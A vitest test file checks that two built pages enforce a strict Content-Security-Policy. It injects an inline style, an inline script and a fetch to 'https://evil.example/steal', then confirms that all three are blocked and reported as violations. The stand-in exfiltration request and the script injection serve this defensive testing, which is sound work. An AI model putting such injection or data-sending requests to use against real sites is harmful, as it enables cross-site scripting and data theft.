// The built pages run under the strict content policy, and the harness notices when it bites.
import { describe, expect, it } from 'vitest';
import { cleanUpAfterEach, openApp, takePolicyViolations } from './harness.ts';

cleanUpAfterEach();

describe('content policy', () => {
  // Both built pages have to carry the policy in their own markup, so each is opened and put
  // through the same attempts.
  it.each(['/', '/harness.html'])(
    '%s carries it and blocks injected script, style and requests',
    async (path) => {
      const app = await openApp(path);
      const policy = await app.page
        .locator('meta[http-equiv="Content-Security-Policy"]')
        .getAttribute('content');
      expect(policy).toContain("script-src 'self'");
      const outcome = await app.page.evaluate(async () => {
        // Each attempt leaves a visible trace if it succeeds: an outline of 7px, a flag on window,
        // or the word "sent". An inline script would run as soon as it is appended, so the flag
        // can be read straight away.
        const style = document.createElement('style');
        style.textContent = 'body { outline: 7px solid red }';
        document.head.appendChild(style);
        const script = document.createElement('script');
        script.textContent = 'window.__injected = true';
        document.head.appendChild(script);
        const fetched = await fetch('https://evil.example/steal').then(
          () => 'sent',
          () => 'refused',
        );
        return {
          styled: getComputedStyle(document.body).outlineWidth === '7px',
          ran: (window as unknown as { __injected?: boolean }).__injected === true,
          fetched,
        };
      });
      expect(outcome).toEqual({ styled: false, ran: false, fetched: 'refused' });
      const seen = await takePolicyViolations();
      // Sorted, because the order of the reports is not what matters. Browsers report an inline
      // script element under script-src-elem even when script-src is the directive that blocks it.
      expect(seen.map((v) => v.directive).sort()).toEqual([
        'connect-src',
        'script-src-elem',
        'style-src-elem',
      ]);
    },
  );
});
